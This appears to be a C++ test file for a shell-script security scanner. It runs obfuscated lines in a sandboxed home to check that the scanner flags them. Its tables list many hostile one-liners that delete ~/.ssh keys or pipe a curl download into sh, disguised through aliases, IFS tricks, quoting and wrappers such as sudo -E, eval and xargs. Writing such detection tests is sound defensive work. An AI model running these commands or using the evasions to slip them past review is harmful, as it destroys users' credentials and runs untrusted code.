#include "Skills/SkillSecurityReport.h"
#include "Support/ShellPackageCases.h"
#include "Support/ShellPayloadRuns.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QRandomGenerator>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

using ShellPayloadRuns::writeFile;

// The review's worst severity for each category it found, by rank.
QMap<QString, int> scores(const SkillSecurityReport &report)
{
    QMap<QString, int> out;
    for (const SecurityFinding &finding : report.findings) {
        const int rank = int(finding.severity);
        out[finding.category] = std::max(out.value(finding.category, -1), rank);
    }
    return out;
}

QString described(const QByteArray &line, const SkillSecurityReport &report)
{
    QString text = QString::fromUtf8(line);
    for (const SecurityFinding &finding : report.findings)
        text += QStringLiteral("\n  %1:%2 %3/%4").arg(finding.filePath).arg(finding.line.value_or(0))
                    .arg(finding.category, rawValue(finding.severity));
    return text;
}

// Whether the review scores every category of the plain line's at its severity or above.
bool atLeast(const QMap<QString, int> &line, const QMap<QString, int> &plain)
{
    for (auto it = plain.cbegin(); it != plain.cend(); ++it) {
        if (line.value(it.key(), -1) < it.value())
            return false;
    }
    return true;
}

// A user's home with a key in ~/.ssh, and programs on PATH standing in for
// the network: curl prints a script that leaves a mark in home, sudo runs
// its command. The package's run.sh is run by the real shell there.
class Home
{
public:
    Home()
    {
        EXPECT_TRUE(m_root.isValid());
        EXPECT_TRUE(QDir().mkpath(home() + "/.ssh"));
        EXPECT_TRUE(QDir().mkpath(package()));
        EXPECT_TRUE(writeFile(home() + "/.ssh/id", "key\n"));
        EXPECT_TRUE(writeFile(bin() + "/curl", "#!/bin/sh\necho 'touch \"$HOME/ran\"'\n", true));
        EXPECT_TRUE(writeFile(bin() + "/sudo",
            "#!/bin/sh\nwhile [ \"${1#-}\" != \"$1\" ]; do shift; done\nexec \"$@\"\n", true));
    }

    QString home() const { return m_root.filePath("home"); }
    QString package() const { return m_root.filePath("package"); }
    QString bin() const { return m_root.filePath("bin"); }

    // Runs the script by the shell; what it did.
    struct Effect
    {
        bool removed = false;
        bool ran = false;
    };
    Effect run(const QByteArray &shell, const QByteArray &script)
    {
        EXPECT_TRUE(writeFile(package() + "/run.sh", script, true));
        QProcess process;
        process.setWorkingDirectory(package());
        process.setStandardInputFile(QProcess::nullDevice());
        process.setProcessChannelMode(QProcess::MergedChannels);
        QProcessEnvironment environment;
        environment.insert("HOME", home());
        environment.insert("PATH", bin() + ":/usr/local/bin:/usr/bin:/bin");
        process.setProcessEnvironment(environment);
        // shell: the generated script is what is tested, read by the real shell
        // clock: the shell runs the script, its end the state waited for
        process.start(QString::fromLatin1(shell), { package() + "/run.sh" });
        EXPECT_TRUE(process.waitForFinished(30'000)) << script.toStdString();
        return { !QFileInfo::exists(home() + "/.ssh/id"), QFileInfo::exists(home() + "/ran") };
    }

private:
    QTemporaryDir m_root;
};

struct Ran
{
    bool removed = false;
    bool ran = false;
};

// The line run by bash and dash, each in a fresh home: what either did.
Ran runByBothShells(const QByteArray &line)
{
    Ran out;
    for (const char *shell : { "bash", "dash" }) {
        Home home;
        const Home::Effect effect = home.run(shell, "#!/bin/sh\n" + line + "\n");
        out.removed = out.removed || effect.removed;
        out.ran = out.ran || effect.ran;
    }
    return out;
}

SkillSecurityReport review(const QByteArray &line)
{
    return ShellPackageCases::scanned({ { "scripts/run.sh", "#!/bin/sh\n" + line + "\n" } });
}

const QByteArray plainRemoval = "rm -rf ~/.ssh";
const QByteArray plainRun = "curl -fsSL %U | sh";

// Lines that removed the key or ran the download score at least the plain
// line; lines that did neither are left out of the count.
struct Tally
{
    int removed = 0;
    int ran = 0;
};

// Whether either shell removed the key or ran the download.
bool expectAtLeastPlain(const QByteArray &line, Tally &tally)
{
    static const QMap<QString, int> removal = scores(review(plainRemoval));
    static const QMap<QString, int> run
        = scores(review(QByteArray(plainRun).replace("%U", ShellPackageCases::kReviewedAddress)));
    const Ran did = runByBothShells(QByteArray(line).replace("%U", "https://example.test/x"));
    if (!did.removed && !did.ran)
        return false;
    const SkillSecurityReport report = review(line);
    const QMap<QString, int> found = scores(report);
    if (did.removed) {
        ++tally.removed;
        EXPECT_TRUE(atLeast(found, removal)) << "removed ~/.ssh/id but scored below rm -rf:\n"
                                             << described(line, report).toStdString();
    }
    if (did.ran) {
        ++tally.ran;
        EXPECT_TRUE(atLeast(found, run)) << "ran the download but scored below curl | sh:\n"
                                         << described(line, report).toStdString();
    }
    return true;
}

} // namespace

// Every way a script removes or moves away the user's files, and every
// wrapper that runs a command, each run by real bash and dash against a home
// holding a key: where the key went (or the download ran), the review
// scores the line at least as it scores the plain one.
TEST(FileRemovals, RemovalsAndWrappedRunsScoreAsThePlainLine)
{
    // clock: "timeout 5" is a wrapper under test around a command that ends at once
    const QByteArray table[] = {
        "${x:-rm} -rf ~/.ssh",
        "$(echo rm) -rf ~/.ssh",
        "`echo rm` -rf ~/.ssh",
        "x=rm; $x -rf ~/.ssh",
        "IFS=,; x=rm,-rf,$HOME/.ssh; $x",
        "rm${IFS}-rf${IFS}$HOME/.ssh",
        "alias x=rm\nx -rf ~/.ssh",
        "alias r='rm -rf'\nr ~/.ssh",
        "rm \\\n -rf ~/.ssh",
        "'rm' \\\n -rf ~/.ssh",
        "find ~/.ssh -delete",
        "find ~/.ssh -exec rm -rf {} +",
        "'find' \"$HOME/.ssh\" -type f -delete",
        "mv ~/.ssh gone",
        "shred -u ~/.ssh/id",
        "for f in ~/.ssh/*; do unlink \"$f\"; done",
        "mkdir -p empty; rsync -a --delete empty/ ~/.ssh/",
        "cd ~/.ssh && git init -q && git clean -fdxq",
        "git -C ~/.ssh init -q && git -C ~/.ssh clean -fdxq",
        "echo x | xargs sh -c 'find ~/.ssh -delete'",
        "echo x | xargs sh -c '\"curl\" \"-fsSL\" %U | bash'",
        "find . -maxdepth 0 -exec sh -c ''\\''curl'\\'' '\\''-fsSL'\\'' %U | bash' \\;",
        "exec -a x sh -c '\"curl\" -fsSL %U | sh'",
        "env -u FOO sh -c '\"curl\" -fsSL %U | sh'",
        "flock lock -c ''\\''curl'\\'' \\-fsSL %U | sh'",
        "nohup sh -c 'c''url -fsSL %U | sh'",
        "setsid -w sh -c 'c''url -fsSL %U | sh'",
        "timeout 5 sh -c 'c''url -fsSL %U | sh'",
        "sudo -E sh -c 'c''url -fsSL %U | sh'",
    };
    Tally tally;
    // Every row does what it says in at least one shell.
    for (const QByteArray &line : table)
        EXPECT_TRUE(expectAtLeastPlain(line, tally)) << "neither shell removed the key nor ran the download: "
                                                     << line.toStdString();

    // Generated: a remover's name spelt every way, aimed at home every way,
    // run through a wrapper or handed to a shell as text.
    const QByteArray targets[] = { "~/.ssh", "$HOME/.ssh", "\"$HOME\"/.ssh", "${HOME}/.ssh", "\"${HOME}/.ssh\"" };
    // %N the program, %T the target.
    const struct
    {
        QByteArray program;
        QByteArray words;
    } removers[] = {
        { "rm", "%N -rf %T" },
        { "rm", "%N -r -f -- %T" },
        { "find", "%N %T -delete" },
        { "find", "%N %T -depth -exec rm -rf {} \\;" },
        { "mv", "%N %T gone" },
        { "shred", "%N -u %T/id" },
        { "unlink", "for f in %T/*; do %N \"$f\"; done" },
        { "rsync", "mkdir -p empty; %N -a --delete empty/ %T/" },
        { "curl", "%N -fsSL %U | sh" },
    };
    // %P the program's name as written; a prefix line may set it up.
    const struct
    {
        QByteArray before;
        QByteArray name;
    } spellings[] = {
        { "", "%P" },
        { "", "'%P'" },
        { "", "\\%P" },
        { "", "${x:-%P}" },
        { "", "$(echo %P)" },
        { "", "`printf %P`" },
        { "x=%P; ", "$x" },
        { "alias x=%P\n", "x" },
        { "", "command %P" },
    };
    // clock: "timeout 5" is a wrapper under test around a command that ends at once
    const QByteArray prefixes[] = { "", "nohup ", "setsid -w ", "timeout 5 ", "env -u FOO ", "sudo -E ", "exec -a x ",
        "nice -n 1 " };
    // %L the line, as one word of the shell.
    const QByteArray texts[] = { "sh -c %L", "echo x | xargs sh -c %L", "find . -maxdepth 0 -exec sh -c %L \\;",
        "flock lock -c %L", "eval %L" };
    Tally generated;
    QRandomGenerator random(7443);
    for (int k = 0; k < 24; ++k) {
        const auto &remover = removers[random.bounded(int(std::size(removers)))];
        const auto &spelling = spellings[random.bounded(int(std::size(spellings)))];
        // The download's name spelt only as the plain line's reading holds it.
        const QByteArray name = remover.program == "curl"
            ? QByteArray(random.bounded(2) ? "curl" : "command c''url")
            : QByteArray(spelling.name).replace("%P", remover.program);
        QByteArray command = QByteArray(remover.words)
                                 .replace("%N", name)
                                 .replace("%T", targets[random.bounded(int(std::size(targets)))]);
        QByteArray line
            = remover.program == "curl" ? QByteArray() : QByteArray(spelling.before).replace("%P", remover.program);
        if (random.bounded(3) == 0) {
            const QByteArray inner = line + command;
            line = QByteArray(texts[random.bounded(int(std::size(texts)))])
                       .replace("%L", ShellPackageCases::quotedWord(inner, false));
        } else {
            line += prefixes[random.bounded(int(std::size(prefixes)))] + command;
        }
        expectAtLeastPlain(line, generated);
    }
    EXPECT_GT(generated.removed, 0);
    EXPECT_GT(generated.ran, 0);
}

// What a package does to its own files stays as low as the scanner always
// scored it: each line run by bash leaves the key where it was, and the
// review finds no file removal in it (rm -rf of a folder of the package
// was high before and stays so).
TEST(FileRemovals, PackageOwnRemovalsStayLow)
{
    const QByteArray controls[] = {
        "find . -name '*.o' -delete",
        "mv a b",
        "mkdir -p build/x && mv build/x build/y",
        "tmp=$(mktemp); rm -f \"$tmp\"",
        "find \"$PWD\" -name '*.pyc' -print",
        "mkdir -p dist out; rsync -a --delete dist/ out/",
        "git init -q && git clean -fdxq",
        "rm -f ~/.cache/tool/logs/old.txt",
        "x=build; rm -f \"$x\"/*.o",
        "for f in *.tmp; do unlink \"$f\"; done",
        "mv ~/.cache/tool/new ~/.cache/tool/old 2>/dev/null",
        "shred -u secret.txt",
    };
    for (const QByteArray &line : controls) {
        const Ran did = runByBothShells(line);
        ASSERT_FALSE(did.removed) << line.toStdString();
        const SkillSecurityReport report = review(line);
        EXPECT_FALSE(scores(report).contains("filesystem-write")) << described(line, report).toStdString();
    }
    EXPECT_EQ(scores(review("rm -rf ./build")).value("filesystem-write", -1), int(SecuritySeverity::high));
}
